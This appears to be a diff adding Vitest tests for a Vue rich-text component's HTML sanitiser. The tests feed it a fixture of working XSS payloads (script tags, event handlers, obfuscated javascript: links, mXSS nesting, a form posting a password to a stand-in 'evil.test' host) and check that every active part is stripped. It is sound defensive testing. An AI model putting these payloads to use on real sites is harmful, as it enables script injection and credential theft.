@@ -1,0 +1,129 @@
+import { describe, expect, it, vi } from 'vitest';
+import { mount } from '@vue/test-utils';
+import RichText from './RichText.vue';
+import { sanitizeHtml } from './richText';
+
+const HOSTILE = `
+<p>职工之家<script>window.__pwned = 1</script></p>
+<img src="x" onerror="window.__pwned = 2">
+<a href="javascript:window.__pwned=3">点这里</a>
+<a href=" JaVa&#x09;script:alert(1)">换个写法</a>
+<a href="data:text/html,<script>alert(1)</script>">数据链接</a>
+<svg onload="window.__pwned=4"><circle r="5"/></svg>
+<math><mtext><img src=x onerror=alert(1)></mtext></math>
+<form action="https://evil.test/steal"><input name="pwd"><button formaction="https://evil.test">提交</button></form>
+<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf">
+<style>body { display: none }</style><link rel="stylesheet" href="https://evil.test/x.css">
+<div style="color: red" onclick="alert(1)" data-x="1">正文</div>
+<noscript><p title="</noscript><img src=x onerror=alert(1)>">嵌套</p></noscript>
+`;
+
+function dom(html: string): HTMLElement {
+  const box = document.createElement('div');
+  box.innerHTML = html;
+  return box;
+}
+
+function eventAttributes(root: Element): string[] {
+  return [...root.querySelectorAll('*')].flatMap((el) =>
+    [...el.attributes]
+      .filter((a) => a.name.toLowerCase().startsWith('on'))
+      .map((a) => `${el.tagName}.${a.name}`),
+  );
+}
+
+describe('sanitizeHtml', () => {
+  it('keeps the text and pictures of hostile HTML and drops every active part', () => {
+    const { html, empty } = sanitizeHtml(HOSTILE);
+    expect(empty).toBe(false);
+    const box = dom(html);
+    expect(box.textContent).toContain('职工之家');
+    expect(box.textContent).toContain('正文');
+    expect(box.textContent).toContain('点这里');
+    for (const tag of [
+      'script',
+      'svg',
+      'math',
+      'form',
+      'input',
+      'button',
+      'iframe',
+      'object',
+      'embed',
+      'style',
+      'link',
+      'noscript',
+    ]) {
+      expect(box.querySelector(tag), tag).toBeNull();
+    }
+    expect(eventAttributes(box)).toEqual([]);
+    expect(box.querySelector('[data-x]')).toBeNull();
+    for (const a of box.querySelectorAll('a')) {
+      const href = a.getAttribute('href');
+      expect(href === null || /^(https?:|\/|#|[\w.-]+(\/|$))/i.test(href), String(href)).toBe(true);
+      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+    expect(html).not.toMatch(/javascript:|evil\.test|__pwned/i);
+    // The server's own harmless styling survives.
+    expect(box.querySelector('div')?.getAttribute('style')).toContain('color: red');
+  });
+
+  it('keeps web and app links and adds the tag styles after the server ones', () => {
+    const { html } = sanitizeHtml(
+      '<p style="color:blue">段落</p><a href="https://union.test/a">外链</a><a href="/pages/index/index">首页</a><img src="https://pic.test/1.png" style="width:600px">',
+      { p: 'text-indent:2em;', img: 'width:100%;' },
+    );
+    const box = dom(html);
+    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:blue;text-indent:2em;');
+    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
+      'https://union.test/a',
+      '/pages/index/index',
+    ]);
+    const img = box.querySelector('img');
+    expect(img?.getAttribute('style')).toBe('width:600px;width:100%;');
+    expect(img?.getAttribute('loading')).toBe('lazy');
+  });
+
+  it.each([
+    ['nothing', undefined],
+    ['null', null],
+    ['an object', { body: '<p>x</p>' }],
+    ['blank text', '   \n'],
+    ['empty tags', '<p> </p><div>&nbsp;</div><br>'],
+    ['only a script', '<script>alert(1)</script>'],
+    ['only a frame', '<iframe src="https://evil.test"></iframe>'],
+  ])('counts %s as nothing to show', (_name, input) => {
+    expect(sanitizeHtml(input)).toEqual({ html: '', empty: true });
+  });
+
+  it('counts a lone picture as content', () => {
+    expect(sanitizeHtml('<p><img src="https://pic.test/a.png"></p>').empty).toBe(false);
+  });
+});
+
+describe('RichText', () => {
+  it('renders sanitised HTML with full-width pictures, and 暂无数据 when nothing is left', async () => {
+    const wrapper = mount(RichText, { props: { html: HOSTILE } });
+    const root = wrapper.element as HTMLElement;
+    expect(root.querySelector('script')).toBeNull();
+    expect(eventAttributes(root)).toEqual([]);
+    expect(root.querySelector('img')?.getAttribute('style')).toContain('width:100%');
+    await wrapper.setProps({ html: '<script>alert(1)</script>' });
+    expect(wrapper.text()).toBe('暂无数据');
+    await wrapper.setProps({ html: '', emptyText: '没有内容' });
+    expect(wrapper.text()).toBe('没有内容');
+  });
+
+  it('hands a tapped link to the page instead of following it', async () => {
+    const onLink = vi.fn();
+    const wrapper = mount(RichText, {
+      props: { html: '<p>见 <a href="https://union.test/x"><b>通知</b></a> 与 <a>无地址</a></p>', onLink },
+    });
+    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
+    wrapper.find('b').element.dispatchEvent(event);
+    expect(event.defaultPrevented).toBe(true);
+    expect(onLink).toHaveBeenCalledWith('https://union.test/x');
+    await wrapper.findAll('a')[1].trigger('click');
+    expect(onLink).toHaveBeenCalledTimes(1);
+  });
+});
